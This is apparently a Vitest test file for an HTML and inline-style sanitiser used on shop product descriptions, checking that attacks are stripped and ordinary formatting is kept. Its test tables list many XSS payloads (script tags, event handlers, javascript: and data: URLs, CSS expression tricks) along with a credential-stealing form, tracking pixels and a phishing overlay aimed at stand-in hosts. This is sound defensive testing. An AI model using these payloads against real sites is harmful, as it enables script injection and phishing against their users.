// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { cleanInlineStyle, isWebUrl, sanitizeHtml } from './sanitize'

/** Parses the sanitised output so that assertions look at what a browser would build. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

function everyAttribute(root: HTMLElement): Array<[string, string]> {
  const out: Array<[string, string]> = []
  root.querySelectorAll('*').forEach((el) => {
    for (const a of Array.from(el.attributes)) out.push([a.name.toLowerCase(), a.value])
  })
  return out
}

describe('sanitizeHtml: attacks', () => {
  it.each([
    ['script tag', '<p>a</p><script>alert(1)</script>'],
    ['script with src', '<script src="https://evil.test/x.js"></script><p>a</p>'],
    ['img onerror', '<img src="x" onerror="alert(1)">'],
    ['body onload', '<body onload="alert(1)"><p>a</p></body>'],
    ['mixed-case handler', '<p OnMouseOver="alert(1)">a</p>'],
    ['javascript href', '<a href="javascript:alert(1)">x</a>'],
    ['javascript href with entities', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['javascript href upper case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['vbscript href', '<a href="vbscript:msgbox(1)">x</a>'],
    ['data:text/html href', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['data:text/html img', '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
    ['data:svg img', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['iframe', '<iframe src="https://evil.test"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object', '<object data="https://evil.test/x.swf"></object>'],
    ['embed', '<embed src="https://evil.test/x.swf">'],
    ['frameset', '<frameset><frame src="https://evil.test"></frameset>'],
    ['style expression', '<p style="width: expression(alert(1))">a</p>'],
    ['style url javascript', '<p style="background: url(javascript:alert(1))">a</p>'],
    ['style url quoted javascript', '<p style="background-image: url(\'javascript:alert(1)\')">a</p>'],
    ['style split by comment', '<p style="width: expr/**/ession(alert(1))">a</p>'],
    ['style escaped', '<p style="background: u\\72l(javascript:alert(1))">a</p>'],
    ['style behaviour', '<p style="behavior: url(x.htc)">a</p>'],
    ['style moz binding', '<p style="-moz-binding: url(https://evil.test/x.xml#x)">a</p>'],
    ['style tag', '<style>body{background:url(javascript:alert(1))}</style><p>a</p>'],
    ['svg with script', '<svg><script>alert(1)</script><circle r="1"/></svg>'],
    ['svg onload', '<svg onload="alert(1)"></svg>'],
    ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
    ['math', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['form action', '<form action="https://evil.test/steal"><input name="payword"><button>go</button></form>'],
    ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
    ['base href', '<base href="https://evil.test/"><a href="x">x</a>'],
    ['link stylesheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
    ['table background', '<table background="javascript:alert(1)"><tr><td>a</td></tr></table>'],
    ['video data url', '<video src="data:video/mp4;base64,AAAA"></video>'],
    ['broken markup', '<img src=x onerror=alert(1)//'],
    ['nested script breakout', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ])('%s leaves nothing that can run', (_name, attack) => {
    const out = sanitizeHtml(attack)
    const root = parse(attack)
    expect(out.toLowerCase()).not.toMatch(/<script|<iframe|<object|<embed|<frame|<form|<svg|<math|<style|<meta|<base|<link/)
    for (const [name, value] of everyAttribute(root)) {
      expect(name.startsWith('on')).toBe(false)
      expect(value.toLowerCase().replace(/\s/g, '')).not.toMatch(/javascript:|vbscript:|expression\(|data:text|data:image\/svg/)
      expect(['action', 'formaction', 'srcdoc']).not.toContain(name)
    }
  })

  it('keeps the text around removed parts', () => {
    expect(parse('<p>价格<script>alert(1)</script>说明</p>').textContent).toBe('价格说明')
    expect(parse('<form><p>留下的文字</p></form>').textContent).toBe('留下的文字')
  })

  it.each([null, undefined, 12, {}, ''])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('marks links that open elsewhere so they cannot reach back', () => {
    const a = parse('<a href="https://shop.test" target="_blank">x</a>').querySelector('a')
    // target may be dropped entirely; if it stays, the opener is cut off.
    if (a?.hasAttribute('target')) expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })
})

describe('sanitizeHtml: content that stays', () => {
  const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=='

  it.each([
    ['paragraph', '<p>店铺介绍</p>', 'p', null, null],
    ['inline formats', '<p><strong>粗</strong><em>斜</em><u>下划线</u><s>删除</s></p>', 'u', null, null],
    ['https picture', '<img src="https://cdn.shop.test/a.jpg" alt="图像">', 'img', 'src', 'https://cdn.shop.test/a.jpg'],
    ['http picture', '<img src="http://cdn.shop.test/a.png">', 'img', 'src', 'http://cdn.shop.test/a.png'],
    ['data picture', `<img src="${png}">`, 'img', 'src', png],
    ['picture alt', '<img src="https://cdn.shop.test/a.jpg" alt="图像">', 'img', 'alt', '图像'],
    ['https link', '<a href="https://shop.test/goods?id=1">商品</a>', 'a', 'href', 'https://shop.test/goods?id=1'],
    ['phone link', '<a href="tel:4001234567">电话</a>', 'a', 'href', 'tel:4001234567'],
    ['ordered list', '<ol><li>一</li><li>二</li></ol>', 'ol', null, null],
    ['bullet list', '<ul><li>一</li></ul>', 'ul', null, null],
    ['editor list marker', '<ol><li data-list="bullet">一</li></ol>', 'li', 'data-list', 'bullet'],
    ['table', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', 'td', 'colspan', '2'],
    ['colour', '<span style="color: rgb(255, 0, 0);">红</span>', 'span', 'style', 'color: rgb(255, 0, 0);'],
    ['font size', '<span style="font-size: 24px;">大</span>', 'span', 'style', 'font-size: 24px;'],
    ['picture style', '<img src="https://cdn.shop.test/a.jpg" style="max-width:100%;height:auto;float:left;">', 'img', 'style', 'max-width:100%;height:auto;float:left;'],
    ['box inside the text', '<div style="position: relative; width: 100%;">x</div>', 'div', 'style', 'position: relative; width: 100%;'],
    ['alignment class', '<p class="ql-align-center">中</p>', 'p', 'class', 'ql-align-center'],
  ])('%s', (_name, html, tag, attr, value) => {
    const el = parse(html).querySelector(tag)
    expect(el).not.toBeNull()
    if (attr) expect(el!.getAttribute(attr)).toBe(value)
  })

  it('keeps the text of a typical goods description whole', () => {
    const html = '<p><span style="font-size: 14px;">规格：500g</span></p><p><img src="https://cdn.shop.test/1.jpg"></p><p><br></p>'
    expect(sanitizeHtml(html)).toBe(html)
  })
})

describe('inline style and address checks', () => {
  it.each([
    ['plain formats', 'color: red; font-size: 14px', 'color: red; font-size: 14px'],
    ['a box kept inside the text', 'position: relative; top: 2px', 'position: relative; top: 2px'],
    ['absolute, important', 'position: absolute !important; left: 0', 'position: absolute !important; left: 0'],
    ['a full-screen overlay', 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff', 'top:0;left:0;width:100vw;height:100vh;background:#fff'],
    ['sticky', 'position: sticky; top: 0', ' top: 0'],
    ['prefixed sticky', 'position:-webkit-sticky', ''],
    ['upper case', 'POSITION: FIXED; Z-INDEX: 9', ''],
    ['a position from a variable', '--p: fixed; position: var(--p)', '--p: fixed'],
    ['a position split by a comment', 'posi/**/tion: fixed; color: red', ' color: red'],
    ['z-index alone', 'z-index: 10', ''],
    ['a web background', 'background: url("https://cdn.shop.test/a.png") no-repeat; color: red', ' color: red'],
    ['a tracking pixel', 'background-image:url(https://track.test/p.gif?u=1)', ''],
    ['an address in a variable', '--x: url(https://track.test/p.gif); background: var(--x)', ' background: var(--x)'],
    ['a picture from image()', 'background: image("https://track.test/p.gif")', ''],
    ['a semicolon inside a string', 'font-family: "a;position:fixed"', 'font-family: "a;position:fixed"'],
    ['a string ended by a line break', "font-family: 'a\n;position:fixed", "font-family: 'a\n"],
    ['a semicolon inside brackets', 'width: calc(100% - 2px); position: fixed', 'width: calc(100% - 2px)'],
    ['expression()', 'width: expression(alert(1))', null],
    ['an unclosed javascript url', 'background: url(javascript:alert(1)', null],
    ['an escape', 'position: fi\\78ed', null],
  ])('%s', (_name, style, clean) => {
    expect(cleanInlineStyle(style)).toBe(clean)
  })

  it('keeps an overlay from server HTML inside the text: the link stays, its position and layer go', () => {
    const root = parse(
      '<a href="https://phish.test/login" style="position:fixed;inset:0;z-index:99999;display:block">登录已失效，请点击此处重新登录</a>' +
        '<div style="position:fixed"><img src="https://cdn.shop.test/a.jpg" style="background:url(https://track.test/p.gif)"></div>',
    )
    const a = root.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://phish.test/login')
    expect(a.getAttribute('style')).toBe('inset:0;display:block')
    expect(root.querySelector('div')!.hasAttribute('style')).toBe(false)
    expect(root.querySelector('img')!.hasAttribute('style')).toBe(false)
  })

  it.each([
    ['https://cdn.shop.test/a.jpg', true],
    ['http://127.0.0.1:5180/uploads/a.png', true],
    ['HTTPS://CDN.SHOP.TEST/A.JPG', true],
    ['javascript:alert(1)', false],
    ['data:image/png;base64,AAAA', false],
    ['//cdn.shop.test/a.jpg', false],
    ['/uploads/a.png', false],
    ['http:cdn.shop.test', false],
    [' https://cdn.shop.test/a.jpg', false],
    ['https://cdn.shop.test/a b.jpg', false],
    ['', false],
    [null, false],
    [42, false],
  ])('isWebUrl(%s) → %s', (value, ok) => {
    expect(isWebUrl(value)).toBe(ok)
  })
})
